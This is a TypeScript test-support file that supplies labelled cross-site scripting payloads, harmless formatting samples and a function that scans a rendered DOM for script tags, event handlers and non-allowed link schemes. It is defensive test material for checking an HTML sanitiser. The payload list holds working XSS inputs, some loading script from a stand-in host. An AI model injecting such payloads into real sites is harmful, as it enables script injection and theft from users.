/**
 * Supplies the samples and the checker for tests that show foreign HTML: labelled hostile
 * snippets, labelled harmless ones with a selector each, and a scan of the resulting DOM. The
 * caller turns a snippet into DOM nodes first; nothing here renders or filters. The scan reads
 * tags and attributes only, so it reports a leftover handler even if it never fired. The window
 * flag covers the other half: it stays undefined until a payload runs.
 */
declare global {
  interface Window {
    __xss?: unknown;
  }
}

// HTML that must never run or load anything when the app shows it. Each sets the window
// flag `__xss` (or calls alert) if any part of it ever executes.
export const XSS_PAYLOADS: ReadonlyArray<readonly [string, string]> = [
  ['a script tag', '<script>window.__xss = 1</script>halo'],
  ['a script in odd case', '<ScRiPt src="https://evil.example/x.js"></ScRiPt>halo'],
  ['an image with onerror', '<img src="x" onerror="window.__xss = 1">halo'],
  ['a body onload', '<body onload="window.__xss = 1">halo</body>'],
  [
    'an event handler on formatting',
    '<b onmouseover="window.__xss = 1" onclick="alert(1)">halo</b>',
  ],
  ['a javascript: link', '<a href="javascript:window.__xss = 1">klik</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">klik</a>'],
  ['a javascript: link with spaces and tabs', '<a href=" java\tscript:alert(1)">klik</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">klik</a>'],
  ['an SVG with onload', '<svg onload="window.__xss = 1"><circle r="4"/></svg>halo'],
  ['an SVG script', '<svg><script>window.__xss = 1</script></svg>halo'],
  ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>klik</text></a></svg>'],
  ['a MathML link', '<math><mtext><a href="javascript:alert(1)">klik</a></mtext></math>'],
  ['a style tag', '<style>body { display: none }</style>halo'],
  [
    'a style attribute overlay',
    '<div style="position:fixed;inset:0;background:url(https://evil.example/t.png)">halo</div>',
  ],
  ['an iframe', '<iframe src="javascript:alert(1)"></iframe>halo'],
  ['an iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>halo'],
  ['an object', '<object data="javascript:alert(1)"></object>halo'],
  [
    'a form with formaction',
    '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">kirim</button></form>halo',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">halo'],
  ['a base tag', '<base href="javascript:alert(1)//">halo'],
  [
    'a mutation via noscript',
    '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">halo</p></noscript>',
  ],
  ['a template', '<template><img src=x onerror="window.__xss=1"></template>halo'],
  [
    'a details ontoggle',
    '<details open ontoggle="window.__xss = 1"><summary>a</summary>halo</details>',
  ],
];

/** Formatting that must survive, with what is checked in the result. */
export const KEPT_FORMATTING: ReadonlyArray<readonly [string, string, string]> = [
  ['bold', 'Ini <b>penting</b> dan <strong>tegas</strong>', 'b, strong'],
  ['italic and underline', '<i>miring</i> <em>tekan</em> <u>garis</u>', 'i, em, u'],
  ['a list', '<ul><li>satu</li><li>dua</li></ul><ol><li>tiga</li></ol>', 'ul > li, ol > li'],
  ['line breaks and paragraphs', 'baris satu<br>baris dua<p>paragraf</p>', 'br, p'],
  [
    'a web link',
    '<a href="https://selvana.ac.id/panduan">panduan</a>',
    'a[href="https://selvana.ac.id/panduan"]',
  ],
  [
    'a mail link',
    '<a href="mailto:akademik@selvana.ac.id">surel</a>',
    'a[href="mailto:akademik@selvana.ac.id"]',
  ],
];

/** Whatever in the rendered HTML could run or load something. */
export function dangerIn(root: ParentNode): string[] {
  // An empty result means nothing matched. One element can add several entries: `<img src="x"
  // onerror="...">` left as it is gives `<img>`, `img[src=x]` and `img[onerror]`.
  const found: string[] = [];
  // `querySelectorAll` returns descendants only, so `root` itself is not examined. The content of
  // a `<template>` is a separate fragment that this walk does not enter; the tag is reported
  // instead.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    // These tags count whatever their attributes hold, so an `<img>` with an https address is
    // reported as well. Links are not listed; they are judged by their attributes below.
    if (
      [
        'script',
        'style',
        'svg',
        'math',
        'iframe',
        'object',
        'embed',
        'img',
        'form',
        'base',
        'meta',
        'template',
        'noscript',
      ].includes(tag)
    )
      found.push(`<${tag}>`);
    for (const a of Array.from(el.attributes)) {
      // Matching the prefix instead of a list of events also catches handlers nobody thought to
      // name.
      if (/^on/i.test(a.name)) found.push(`${tag}[${a.name}]`);
      if (a.name === 'style') found.push(`${tag}[style]`);
      // An allow list: a relative, empty or `data:` address is reported too. The parser has
      // already decoded entities, so `&#106;avascript:` arrives as `javascript:`. A tab inside the
      // scheme needs no special care, since `java\tscript:` does not start with an allowed one.
      if (
        /^(href|src|xlink:href|action|formaction|data)$/i.test(a.name) &&
        !/^(https?:|mailto:|tel:)/i.test(a.value.trim())
      ) {
        found.push(`${tag}[${a.name}=${a.value}]`);
      }
    }
  }
  return found;
}
